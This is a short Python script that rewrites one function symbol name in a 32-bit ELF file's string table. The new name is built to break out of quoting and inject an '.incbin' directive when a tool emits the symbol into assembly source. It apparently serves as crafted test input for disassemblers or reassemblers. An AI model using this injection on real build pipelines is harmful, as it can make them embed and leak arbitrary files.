#!/usr/bin/env python3
"""Copies an ELF file and overwrites the name of one function symbol in its .strtab with a name an
assembler would read as directives: a double quote, a line break and an .incbin of a file.

Usage: craft_names.py <input.elf> <output.elf>"""
import struct
import sys

CRAFTED = b'x"\n.incbin "/a"'


def main():
    data = bytearray(open(sys.argv[1], 'rb').read())
    if data[:4] != b'\x7fELF' or data[4] != 1 or data[5] != 1:
        sys.exit('expected a 32-bit little-endian ELF file')
    shoff, = struct.unpack_from('<I', data, 0x20)
    shentsize, shnum, shstrndx = struct.unpack_from('<HHH', data, 0x2E)
    sections = [struct.unpack_from('<IIIIIIIIII', data, shoff + i * shentsize) for i in range(shnum)]
    symtab = next(s for s in sections if s[1] == 2)  # SHT_SYMTAB
    strtab = sections[symtab[6]]                     # its sh_link
    best = None
    for offset in range(symtab[4], symtab[4] + symtab[5], 16):
        name, value, size, info, other, shndx = struct.unpack_from('<IIIBBH', data, offset)
        if info & 0xF != 2 or size == 0:  # functions only
            continue
        at = strtab[4] + name
        end = data.index(0, at)
        if end - at >= len(CRAFTED) and (best is None or end - at < best[1] - best[0]):
            best = (at, end)
    if best is None:
        sys.exit('no function name long enough')
    at, end = best
    data[at:end] = CRAFTED + b'\0' * (end - at - len(CRAFTED))
    open(sys.argv[2], 'wb').write(data)


if __name__ == '__main__':
    main()
